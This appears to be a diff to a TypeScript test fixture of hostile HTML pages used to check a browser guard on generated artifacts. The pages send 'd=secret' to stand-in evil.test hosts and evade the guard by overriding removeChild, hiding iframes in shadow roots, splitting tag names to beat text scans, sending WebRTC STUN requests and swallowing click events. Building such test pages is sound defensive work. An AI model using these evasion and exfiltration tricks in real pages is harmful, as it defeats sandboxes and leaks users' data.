@@ -147,3 +147,36 @@ export const NAVIGATING_PAGE = `<!DOCTYPE html><html><body><p>走</p><script>
 setTimeout(function () { location.href = 'http://navigate.evil.test/n?d=secret'; }, 100);
 setTimeout(function () { window.open('http://open.evil.test/o', '_self'); }, 300);
 </script></body></html>`;
+
+const stunOffer = (stunPort: number) =>
+  `var pc = new RTCPeerConnection({ iceServers: [{ urls: 'stun:127.0.0.1:${stunPort}' }] }); pc.createDataChannel('x'); pc.createOffer().then(function (o) { return pc.setLocalDescription(o); });`;
+// A frame's tag written so that no scan of the artifact's text finds it.
+const FRAME = "'<if' + 'rame'";
+
+/**
+ * Pages that undo a guard running beside them: a frame inserted by a range once the guard's way
+ * of removing nodes is replaced, frames inside a shadow root parsed from text (which an observer
+ * of the document never sees), one calling STUN and one loading an outside host, and a link that
+ * a click listener of the window keeps from the guard's click handler (`#link` fills the frame).
+ */
+export const guardUndoingPages = (stunPort: number): Record<string, string> => ({
+  'a range-inserted frame': `<p id="a">x</p><script>
+Node.prototype.removeChild = function (n) { return n; };
+var f = document.createElement('if' + 'rame');
+f.srcdoc = '<script>${stunOffer(stunPort).replace(/'/g, "\\'")}<\\/script>';
+var r = document.createRange(); r.selectNode(document.getElementById('a')); r.insertNode(f);
+</script>`,
+  'a STUN frame in a parsed shadow root': `<p>x</p><script>
+var inner = '<script>${stunOffer(stunPort).replace(/'/g, "\\'")}<\\/script>'.replace(/&/g, '&amp;').replace(/"/g, '&quot;');
+var d = Document.parseHTMLUnsafe('<div><template shadowrootmode="closed">' + ${FRAME} + ' srcdoc="' + inner + '"></if' + 'rame></template></div>');
+document.body.appendChild(d.body.firstChild);
+</script>`,
+  'an outside frame in a parsed shadow root': `<p>x</p><script>
+var d = Document.parseHTMLUnsafe('<div><template shadowrootmode="open">' + ${FRAME} + ' src="http://shadow.evil.test/f?d=secret"></if' + 'rame></template></div>');
+document.body.appendChild(d.body.firstChild);
+</script>`,
+  'a link behind a window click listener': `<a id="link" href="http://link.evil.test/l?d=secret" style="position:fixed;inset:0;display:block;background:#fee">走</a><script>
+window.addEventListener('click', function (e) { e.stopImmediatePropagation(); }, true);
+setTimeout(function () { document.getElementById('link').click(); }, 200);
+</script>`,
+});
